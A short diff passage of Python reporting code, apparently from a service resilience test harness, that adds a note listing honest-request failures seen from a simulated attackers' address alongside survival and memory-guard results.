                      f"{shape_figures(r)} | {verdict} |")
         if h["failed"]:
             notes.append(f"- {r['shape']}: honest failures, the first: {', '.join(h['failed'])}.")
+        if hs and hs["failed"]:
+            notes.append(f"- {r['shape']}: honest failures from the attackers' address, the first: "
+                         f"{', '.join(hs['failed'])}.")
         if not r["alive"]:
             why = f"killed by the RSS guard of {r['guard_mib']} MiB" if r["guard_hit"] else "it died"
             notes.append(f"- {r['shape']}: the service did not survive the shape ({why}).")
